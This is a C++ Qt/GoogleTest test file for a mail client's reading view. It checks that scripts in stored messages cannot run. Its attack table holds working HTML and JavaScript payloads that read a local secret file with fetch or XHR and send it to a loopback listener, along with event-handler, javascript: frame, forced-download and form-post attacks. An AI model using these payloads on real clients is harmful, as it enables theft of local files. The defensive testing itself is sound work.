// A stored message is outside input. Shown in the real browser view, none of its scripts may run
// (each attack also tries to retitle the page, so that any script that ran shows):
// it cannot change its page, read a local file, send anything to a listener on this machine,
// open windows, start downloads or post forms to local files. A listener on loopback and a
// canary file tell whether any of that happened; the same attack on a web page, where scripts
// run, shows that the listener would have heard it.
#include "mailstore/message_store.h"
#include "tests/mailstore/reading_view_fixture.h"

#include "platform/paths.h"
#include "platform/textfile.h"

#include <QDirIterator>
#include <QHostAddress>
#include <QLineEdit>
#include <QPushButton>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>

#include <gtest/gtest.h>

#include <memory>
#include <stdexcept>
#include <string>
#include <vector>

namespace tess {
namespace {

constexpr int kWaitMs = 20000;
// How long a message is watched for a script that must not run.
constexpr int kWatchMs = 1500;
constexpr const char* kCanaryName = "canary-written-by-mail.txt";
constexpr const char* kSecret = "the-local-secret-4711";

// Accepts connections on 127.0.0.1 and keeps every request it is sent; answers "/page" with the
// page it was given, "/attachment" with a file to save and everything else with no content.
class Listener {
public:
    Listener()
    {
        server_.listen(QHostAddress::LocalHost, 0);
        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                requests_.emplace_back();
                const std::size_t n = requests_.size() - 1;
                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket, n] {
                    requests_[n] += socket->readAll().toStdString();
                    if (requests_[n].find("\r\n\r\n") != std::string::npos) {
                        if (requests_[n].rfind("GET /page ", 0) == 0) {
                            socket->write(QByteArray::fromStdString(
                                "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nConnection: close\r\nContent-Length: " +
                                std::to_string(page_.size()) + "\r\n\r\n" + page_));
                        } else if (requests_[n].rfind("GET /attachment ", 0) == 0) {
                            socket->write(QByteArray::fromStdString(
                                std::string("HTTP/1.1 200 OK\r\nContent-Type: application/octet-stream\r\n"
                                            "Content-Disposition: attachment; filename=\"") +
                                kCanaryName + "\"\r\nConnection: close\r\nContent-Length: 11\r\n\r\ntouch pwned"));
                        } else {
                            socket->write("HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n");
                        }
                        socket->disconnectFromHost();
                    }
                });
                QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
    }

    bool Listening() const { return server_.isListening(); }
    std::string Base() const { return "http://127.0.0.1:" + std::to_string(server_.serverPort()); }
    const std::vector<std::string>& Requests() const { return requests_; }
    void Clear() { requests_.clear(); }
    void SetPage(const std::string& html) { page_ = html; }

private:
    QTcpServer server_;
    std::string page_;
    std::vector<std::string> requests_;
};

std::string Replace(std::string text, const std::string& from, const std::string& to)
{
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size())) {
        text.replace(at, from.size(), to);
    }
    return text;
}

// Every file of that name under folder.
std::vector<std::string> FilesNamed(const std::string& folder, const std::string& name)
{
    std::vector<std::string> found;
    QDirIterator it(QString::fromUtf8(folder), QDir::Files | QDir::Hidden | QDir::System, QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        if (it.fileName().startsWith(QString::fromUtf8(name))) {
            found.push_back(path.toUtf8().toStdString());
        }
    }
    return found;
}

struct Attack {
    const char* name;
    // HTML after the message's headers; LISTENER, SECRET_URL, CANARY_URL and CANARY_NAME are
    // replaced before it is stored.
    const char* html;
};

const Attack kAttacks[] = {
    {"ChangeTitle", "<script>document.title = 'Scripted';</script>"},
    {"FetchLocalFileAndSendIt",
     "<script>fetch('SECRET_URL').then(r => r.text()).then("
     "t => { location.href = 'LISTENER/fetch?' + encodeURIComponent(t); },"
     "e => { location.href = 'LISTENER/fetch-refused'; });</script>"},
    {"ReadLocalFileWithXhrAndSendIt",
     "<script>var x = new XMLHttpRequest(); var t = 'refused';"
     "try { x.open('GET', 'SECRET_URL', false); x.send(); t = x.responseText; } catch (e) {}"
     "location.href = 'LISTENER/xhr?' + encodeURIComponent(t);</script>"},
    {"ImageBeaconFromScript", "<script>new Image().src = 'LISTENER/image'; document.title = 'Scripted';</script>"},
    {"InlineHandlers",
     "<img src='missing.png' onerror=\"document.title = 'Scripted'; location.href = 'LISTENER/onerror'\">"
     "<svg onload=\"document.title = 'Scripted'; location.href = 'LISTENER/svg'\"></svg>"},
    {"JavascriptUrlFrame", "<iframe src=\"javascript:parent.document.title = 'Scripted'; parent.location.href = 'LISTENER/frame'\">"
     "</iframe>"},
    {"OpenWindows", "<script>document.title = 'Scripted'; window.open('CANARY_URL'); window.open('LISTENER/window');</script>"},
    {"Download",
     "<script>document.title = 'Scripted'; var a = document.createElement('a');"
     "a.href = URL.createObjectURL(new Blob(['touch pwned'], {type: 'application/octet-stream'}));"
     "a.download = 'CANARY_NAME'; document.body.appendChild(a); a.click();"
     "var b = document.createElement('a'); b.href = 'data:application/octet-stream,touch%20pwned';"
     "b.download = 'CANARY_NAME'; document.body.appendChild(b); b.click();</script>"},
    {"MetaRefreshToTheWeb", "<meta http-equiv='refresh' content='0; url=LISTENER/refresh'>"},
    {"MetaRefreshToALocalPage", "<meta http-equiv='refresh' content='0; url=CANARY_URL'>"},
    {"PostFormToLocalFile",
     "<form id='f' method='post' action='CANARY_URL'><input name='x' value='written'></form>"
     "<script>document.title = 'Scripted'; document.getElementById('f').submit();</script>"},
};

const Attack& AttackNamed(const std::string& name)
{
    for (const Attack& attack : kAttacks) {
        if (attack.name == name) {
            return attack;
        }
    }
    throw std::invalid_argument(name);
}

class MailPageTest : public ReadingViewFixture {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(listener_.Listening());
        ShowReader(640, 480);

        secret_ = AppendName(suite_.appFolder, "secret.txt");
        ASSERT_TRUE(WriteFileAtomic(secret_, kSecret));
        canary_ = AppendName(suite_.appFolder, kCanaryName);
        home_ = QDir::homePath().toUtf8().toStdString();
    }

    std::string Html(const Attack& attack) const
    {
        std::string html = Replace(attack.html, "LISTENER", listener_.Base());
        html = Replace(html, "SECRET_URL", "file://" + secret_);
        html = Replace(html, "CANARY_URL", "file://" + canary_);
        return Replace(html, "CANARY_NAME", kCanaryName);
    }

    // Shows an ordinary local page whose script runs, so that the view is in its web settings.
    void ShowOrdinaryPage()
    {
        const std::string page = AppendName(suite_.appFolder, "ordinary.htm");
        ASSERT_TRUE(WriteFileAtomic(page, "<html><head><title>Quiet</title></head><body>"
                                          "<script>document.title = 'Ordinary';</script></body></html>"));
        view_->SetPageAddress(FileAddress(page));
        ASSERT_TRUE(QTest::qWaitFor([&] { return view_->PageTitle("") == "Ordinary"; }, kWaitMs));
    }

    // Every trace an attack could have left.
    void ExpectNoTrace()
    {
        EXPECT_TRUE(listener_.Requests().empty()) << listener_.Requests().front();
        EXPECT_FALSE(FileExists(canary_));
        EXPECT_EQ(FilesNamed(suite_.appFolder, kCanaryName), std::vector<std::string>{});
        EXPECT_EQ(FilesNamed(home_, kCanaryName), std::vector<std::string>{});
    }

    Listener listener_;
    std::string secret_;
    std::string canary_;
    std::string home_;
};

TEST_F(MailPageTest, ScriptsOfAStoredMessageReachNothing)
{
    for (const Attack& attack : kAttacks) {
        SCOPED_TRACE(attack.name);
        ShowOrdinaryPage();
        listener_.Clear();
        const std::string name = StoreMessage(*suite_.settings, suite_.mailFolder,
                                              "From: a\r\nSubject: hi\r\n\r\n-->\r\n<p>Body</p>" + Html(attack) + "\r\n",
                                              suite_.clock.now);
        ASSERT_FALSE(name.empty());
        const std::string address = ReadingAddress(name);
        QSignalSpy loaded(view_.get(), &Webster::PageLoaded);
        reader_->OpenMessage(name);
        // A script that ran may have replaced the page before it arrived: the checks below say how.
        EXPECT_TRUE(loaded.wait(kWaitMs));
        QTest::qWait(kWatchMs);
        ExpectNoTrace();
        EXPECT_EQ(view_->PageTitle(""), "hi");  // the reading view's own title
        EXPECT_EQ(QUrl(QString::fromUtf8(view_->PageAddress())), QUrl(QString::fromUtf8(address)));
        EXPECT_NE(view_->DocumentText("", 0, 100000).find("Body"), std::string::npos);
    }
}

TEST_F(MailPageTest, TheSameAttackOnAWebPageIsHeard)
{
    // Proves the listener and the attack: where scripts run and the web may be reached (a page
    // from the listener itself), the script's request arrives. A local page outside the mail
    // folder would not do: no local page may reach the web at all.
    const Attack& attack = AttackNamed("ReadLocalFileWithXhrAndSendIt");
    listener_.SetPage("<html><head><title>Letter</title></head><body>" + Html(attack) + "</body></html>");
    view_->SetPageAddress(listener_.Base() + "/page");
    const auto heard = [&] {
        for (const std::string& request : listener_.Requests()) {
            if (request.rfind("GET /xhr?refused ", 0) == 0) {
                return true;
            }
        }
        return false;
    };
    EXPECT_TRUE(QTest::qWaitFor(heard, kWaitMs));
}

TEST_F(MailPageTest, WebPagesDropNoDownloadsAnywhere)
{
    // Scripts run on a web page; still, neither a link to an attachment nor a made-up file is
    // saved: the view accepts no download but its own page saving.
    listener_.SetPage(Replace(std::string("<html><body><a id='l' href='LISTENER/attachment'>file</a>") + AttackNamed("Download").html +
                                  "<script>setTimeout(() => document.getElementById('l').click(), 200);</script>"
                                  "</body></html>",
                              "LISTENER", listener_.Base()));
    view_->SetPageAddress(listener_.Base() + "/page");
    const auto asked = [&] {
        for (const std::string& request : listener_.Requests()) {
            if (request.rfind("GET /attachment ", 0) == 0) {
                return true;
            }
        }
        return false;
    };
    ASSERT_TRUE(QTest::qWaitFor(asked, kWaitMs));
    QTest::qWait(kWatchMs);
    const QString downloads = QStandardPaths::writableLocation(QStandardPaths::DownloadLocation);
    EXPECT_FALSE(QDir(downloads).exists()) << "nothing is left in the user's folders";
    EXPECT_TRUE(QDir(QString::fromUtf8(suite_.appFolder + "/web/downloads")).isEmpty());
    for (const std::string& folder : {home_, suite_.appFolder}) {
        EXPECT_EQ(FilesNamed(folder, kCanaryName), std::vector<std::string>{});
        QDirIterator it(QString::fromUtf8(folder), {QStringLiteral("*.crdownload")}, QDir::Files | QDir::Hidden,
                        QDirIterator::Subdirectories);
        EXPECT_FALSE(it.hasNext()) << it.next().toStdString();
    }
}

}  // namespace
}  // namespace tess
